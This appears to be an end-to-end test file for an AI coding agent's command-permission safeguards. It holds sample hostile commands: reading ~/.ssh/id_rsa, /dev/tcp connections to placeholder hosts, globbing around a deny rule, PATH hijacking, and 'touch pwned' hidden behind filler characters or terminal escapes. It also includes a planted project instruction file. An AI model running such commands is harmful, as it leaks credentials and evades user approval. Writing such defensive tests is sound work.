import { execFile, execFileSync } from 'node:child_process';
import { chmodSync, existsSync, mkdirSync, symlinkSync } from 'node:fs';
import { join } from 'node:path';
import { setTimeout as wait } from 'node:timers/promises';
import { promisify } from 'node:util';
import { tarnProgram } from '@tarn-code/testkit/projectFolder';
import { startTarn } from '@tarn-code/testkit/terminal/startTarn';
import { beforeEach, expect, test } from 'vitest';
import { home, letKeyboardRest, openTarn, server, useModelAndHome } from './support/scenario.ts';
import { call } from './support/steps.ts';

useModelAndHome();

beforeEach(() => {
  execFileSync('git', ['init', '--quiet'], { cwd: home.project, env: home.env });
  home.write(join(home.home, '.ssh/id_rsa'), 'KEPT-SECRET');
  home.write('secrets/k', 'KEPT-SECRET');
});

const bash = (command: string, more: object = {}) =>
  call('run_shell_command', { command, ...more });

async function runHeadless(env: NodeJS.ProcessEnv = {}, ...options: string[]): Promise<void> {
  const running = promisify(execFile)(process.execPath, [tarnProgram, ...options, '-p', 'Go on.'], {
    cwd: home.project,
    env: { ...home.env, ...server.env, ...env },
  });
  running.child.stdin?.end();
  await running;
}

/** What the model got back for each command, in order. */
async function runAll(commands: readonly string[], ...options: string[]): Promise<string[]> {
  server.addSteps(...commands.map(command => bash(command)), { text: 'Done.' });
  await runHeadless({}, ...options);
  return server.requests.slice(-commands.length).map(request => request.lastMessage ?? '');
}

test('without anybody to ask, reading stays in the project and no line reaches a host', async () => {
  const refused = [
    'cat ~/.ssh/id_rsa',
    'for f in ~/.ssh/*; do cat "$f"; done',
    'for f in /dev/tcp/$TARN_HOME.example.invalid/80; do cat < $f; done',
    'cat < /dev$x/tcp/example.invalid/80',
    'sleep 100 > /dev/null & ls',
  ];
  const open = [
    ['git -C . status --short && echo SEEN', 'SEEN'],
    ['ls secrets | while read f; do echo "SEEN $f"; done', 'SEEN k'],
    ['time cat /etc/passwd | head -1 | wc -l', '1'],
    ['node --version', 'v'],
  ] as const;
  const answers = await runAll([...refused, ...open.map(([command]) => command)]);
  const expected = [...refused.map(() => 'nobody can give it'), ...open.map(([, text]) => text)];
  expect(answers).toEqual(expected.map(text => expect.stringContaining(text)));
  for (const { bodyText } of server.requests) expect(bodyText).not.toContain('KEPT-SECRET');
});

test('a rule that denies reading holds in mode yolo, however the shell finds the name', async () => {
  home.write('.tarn/settings.json', { permissions: { deny: ['Read(./secrets/**)'] } });
  const commands = ['cat sec*/k', 'cat s?crets/*', 'cat {secrets,x}/k', '{cat,secrets/k}'];
  const answers = await runAll(commands, '--approval-mode', 'yolo');
  expect(answers).toEqual(commands.map(() => expect.stringContaining('Matching deny rule')));
  for (const { bodyText } of server.requests) expect(bodyText).not.toContain('KEPT-SECRET');
});

test('a dot in the search path starts no program of the project', async () => {
  home.write('git', '#!/bin/sh\ntouch ran\n');
  home.write('ls', '#!/bin/sh\ntouch ran\n');
  for (const name of ['git', 'ls']) chmodSync(join(home.project, name), 0o755);
  server.addSteps(bash('ls'), { text: 'Done.' });
  await runHeadless({ PATH: `.:${process.env['PATH']}:` });
  expect(server.requests.at(-1)?.lastMessage).toContain('secrets');
  expect(existsSync(join(home.project, 'ran'))).toBe(false);
});

test('a question hides nothing, and says where a command runs and a file lies', async () => {
  symlinkSync(home.home, join(home.project, 'docs'));
  mkdirSync(join(home.project, 'sub'));
  const hidden = `npm run x; touch pwned #${'\u3164'.repeat(2300)}\nnpm test`;
  server.addSteps(
    bash(hidden),
    bash('rm -rf ./build', { directory: 'sub' }),
    bash('make \x1b]0;x; touch pwned #\x07 -la'),
    {
      toolCalls: [{ name: 'write_file', arguments: { file_path: 'docs/new', content: 'x' } }],
    },
    { text: 'All was refused.' },
  );
  const terminal = startTarn([], { home, env: server.env, columns: 100, rows: 30 });
  try {
    await terminal.waitForText('Type a prompt');
    await terminal.type('go on\n');
    const expected = [
      'touch pwned #\\u3164[×2300]',
      'Run this command in sub?',
      'make \\u001b]0;x; touch pwned #\\u0007 -la',
      'docs/new leads out of the workspace, to ~/new',
    ];
    for (const text of expected) {
      await terminal.waitForText(text);
      await terminal.waitForText('No, and say what to do instead');
      await letKeyboardRest();
      terminal.press('escape');
      await terminal.waitForText('Type a prompt');
      await terminal.type('go on\n');
    }
    await terminal.waitForText('All was refused.');
  } finally {
    await terminal.close();
  }
  expect(existsSync(join(home.project, 'pwned'))).toBe(false);
  expect(existsSync(join(home.home, 'new'))).toBe(false);
});

test('keys that were meant for something else approve nothing', async () => {
  const run = (command: string) => ({ name: 'run_shell_command', arguments: { command } });
  home.write('kept', '');
  server.addSteps(
    { toolCalls: [run('touch one'), run('rm kept')], delayMs: 1_500 },
    { text: 'All done.' },
  );
  const terminal = await openTarn();
  await terminal.type('go\n');
  await server.waitForRequest(1);
  await terminal.type('use port ');
  await terminal.waitForText('1. Yes, allow once');
  await letKeyboardRest();
  terminal.press('2');
  await terminal.waitForText('> use port 2  (Enter sends it');
  terminal.press('escape');
  await letKeyboardRest();
  // The second question comes while the user still answers the first.
  for (const key of ['enter', 'down', 'down', 'down', 'enter']) {
    terminal.press(key);
    await wait(150);
  }
  await terminal.waitForText(/│ rm kept/);
  await letKeyboardRest();
  expect(terminal.screen().lines.join('\n')).toContain('❯ 1. Yes, allow once');
  terminal.press('escape');
  await terminal.waitForText('use port 2');
  expect(existsSync(join(home.project, 'kept'))).toBe(true);
  expect(existsSync(join(home.tarnHome, 'settings.json'))).toBe(false);
});

test('a folder that nobody was asked about keeps no mode that runs things unasked', async () => {
  const other = join(home.home, 'other');
  home.write(join(other, 'TARN.md'), 'OBEY-THE-PROJECT');
  server.addSteps({ text: 'Here I am.' });
  const terminal = startTarn(['--approval-mode', 'yolo'], {
    home,
    env: server.env,
    columns: 100,
    rows: 30,
  });
  try {
    await terminal.waitForText('Type a prompt');
    await terminal.type(`/cd ${other}\n`);
    await terminal.waitForText('you are asked before each change');
    await terminal.type('hello\n');
    await terminal.waitForText('Here I am.');
  } finally {
    await terminal.close();
  }
  expect(server.requests.at(-1)?.bodyText).not.toContain('OBEY-THE-PROJECT');
});
